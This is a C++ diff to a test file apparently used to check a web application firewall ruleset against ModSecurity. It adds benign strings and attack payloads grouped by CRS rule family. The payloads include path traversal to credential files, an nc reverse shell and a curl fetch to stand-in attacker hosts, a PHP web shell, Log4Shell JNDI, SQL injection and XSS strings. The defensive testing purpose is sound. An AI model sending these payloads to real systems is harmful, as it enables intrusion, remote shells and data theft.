@@ -216,6 +216,154 @@ const std::vector<request_case> cases = {
 };
 // clang-format on
 
+// Payloads placed in every spot the CRS reads: a query argument, an argument name, a form
+// field, a JSON member and a cookie.
+struct payload {
+    const char* family;
+    const char* text;
+};
+
+// clang-format off
+const payload payloads[] = {
+    {"benign", "It's a lovely day, isn't it?"},
+    {"benign", "O'Reilly & Sons (est. 1920)"},
+    {"benign", "price < 100 and > 20"},
+    {"benign", "50% off: today only!"},
+    {"benign", "user@example.com"},
+    {"benign", "C:\\Users\\Public"},
+    {"benign", "https://www.example.com/page?ref=home"},
+    {"benign", "select the best option from the list"},
+    {"benign", "drop me a line at 555-1234"},
+    {"benign", "2023-10-05T12:30:00Z"},
+    {"benign", "Hello, World! #greetings"},
+    {"benign", "rock'n'roll"},
+    {"benign", "1 + 1 = 2"},
+    {"benign", "{\"nested\": \"json text\"}"},
+    {"benign", "caf\xc3\xa9 cr\xc3\xa8me"},
+    {"benign", "The union of two sets"},
+    {"benign", "semi;colon;separated"},
+    {"benign", "a long comment with several words in it, and some punctuation: yes; no."},
+    {"930", "../../../etc/passwd"},
+    {"930", "....//....//etc/shadow"},
+    {"930", "/proc/self/environ"},
+    {"930", "..\\..\\windows\\system32\\drivers\\etc\\hosts"},
+    {"931", "http://203.0.113.5/evil.txt?"},
+    {"931", "ftps://evil.example.net/x"},
+    {"932", "; cat /etc/passwd"},
+    {"932", "| nc -e /bin/sh 203.0.113.5 4444"},
+    {"932", "$(curl http://evil.example.net/x.sh)"},
+    {"932", "`uname -a`"},
+    {"932", "&& ping -c 10 127.0.0.1"},
+    {"932", "powershell -nop -c iex(new-object net.webclient)"},
+    {"932", "() { :;}; /bin/bash -c id"},
+    {"933", "<?php echo shell_exec($_GET['c']); ?>"},
+    {"933", "php://filter/convert.base64-encode/resource=index.php"},
+    {"933", "system('ls');"},
+    {"933", "$_SERVER['HTTP_HOST']"},
+    {"933", "a:1:{s:4:\"test\";s:4:\"evil\";}"},
+    {"934", "require('child_process').spawn('sh')"},
+    {"934", "_$$ND_FUNC$$_function(){return 1}()"},
+    {"941", "<script>alert(1)</script>"},
+    {"941", "<img src=x onerror=alert(1)>"},
+    {"941", "javascript:alert(1)"},
+    {"941", "<svg onload=alert(1)>"},
+    {"941", "\"><script>document.location='http://evil'</script>"},
+    {"941", "<a href=\"data:text/html;base64,PHNjcmlwdD4=\">x</a>"},
+    {"941", "<object data=\"x\"></object>"},
+    {"942", "' OR '1'='1"},
+    {"942", "1 UNION ALL SELECT NULL,NULL--"},
+    {"942", "admin' --"},
+    {"942", "1; DROP TABLE users"},
+    {"942", "1' AND SLEEP(5)#"},
+    {"942", "' having 1=1 --"},
+    {"942", "1 or 1=1"},
+    {"942", "char(65)+char(66)"},
+    {"942", "' ; exec xp_cmdshell 'dir' --"},
+    {"943", "<meta http-equiv=\"Set-Cookie\" content=\"a=b\">"},
+    {"944", "java.lang.Runtime.getRuntime().exec('id')"},
+    {"944", "${jndi:ldap://evil.example.net/a}"},
+    {"944", "org.apache.commons.collections.functors.InvokerTransformer"},
+    {"944", "rO0ABXNyABdqYXZhLnV0aWwuUHJpb3JpdHlRdWV1ZQ"},
+};
+// clang-format on
+
+std::string percent(std::string_view s)
+{
+    std::string out;
+    for (unsigned char c : s) {
+        if ((c >= 'a' && c <= 'z') || (c >= 'A' && c <= 'Z') || (c >= '0' && c <= '9') ||
+            c == '-' || c == '_' || c == '.') {
+            out.push_back(static_cast<char>(c));
+        } else {
+            char hex[4];
+            std::snprintf(hex, sizeof hex, "%%%02X", c);
+            out.append(hex);
+        }
+    }
+    return out;
+}
+
+std::string json_string(std::string_view s)
+{
+    std::string out("\"");
+    for (unsigned char c : s) {
+        if (c == '"' || c == '\\') {
+            out.push_back('\\');
+            out.push_back(static_cast<char>(c));
+        } else {
+            out.push_back(static_cast<char>(c));
+        }
+    }
+    out.push_back('"');
+    return out;
+}
+
+// Owns the texts that generated cases point to.
+struct generated {
+    std::vector<std::string> texts;
+    std::vector<request_case> cases;
+    const char* keep(std::string s)
+    {
+        texts.push_back(std::move(s));
+        return texts.back().c_str();
+    }
+};
+
+generated& generated_cases()
+{
+    static generated g = [] {
+        generated out;
+        out.texts.reserve(8 * std::size(payloads));
+        for (const payload& p : payloads) {
+            std::string enc = percent(p.text);
+            std::string query("/app/search?q=");
+            query.append(enc);
+            query.append("&page=1");
+            out.cases.push_back({p.family, "GET", out.keep(query), {}, nullptr, nullptr, false, nullptr});
+            std::string name("/app/list?");
+            name.append(enc);
+            name.append("=1");
+            out.cases.push_back({p.family, "GET", out.keep(name), {}, nullptr, nullptr, false, nullptr});
+            std::string form("comment=");
+            form.append(enc);
+            form.append("&submit=Send");
+            out.cases.push_back({p.family, "POST", "/app/comment", {}, "application/x-www-form-urlencoded", out.keep(form), false, nullptr});
+            std::string json("{\"item\":{\"note\":");
+            json.append(json_string(p.text));
+            json.append(",\"qty\":1}}");
+            out.cases.push_back({p.family, "POST", "/api/v2/items", {}, "application/json", out.keep(json), false, nullptr});
+            std::string_view text(p.text);
+            if (text.find(';') == std::string_view::npos) {
+                std::string cookie("sid=abc123; pref=");
+                cookie.append(text);
+                out.cases.push_back({p.family, "GET", "/app/home", {{"Cookie", cookie}}, nullptr, nullptr, false, nullptr});
+            }
+        }
+        return out;
+    }();
+    return g;
+}
+
 struct engines {
     peer::modsec_tx ref;
     seclang_ruleset rs;
@@ -310,7 +458,10 @@ void run_all(int paranoia)
         GTEST_SKIP() << e.why;
     std::map<std::string, family_tally> tally;
     int supported = 0, supported_same = 0;
-    for (const request_case& c : cases) {
+    std::vector<request_case> all = cases;
+    for (const request_case& c : generated_cases().cases)
+        all.push_back(c);
+    for (const request_case& c : all) {
         peer::tx_request pr;
         pr.method = c.method;
         pr.uri = c.uri;
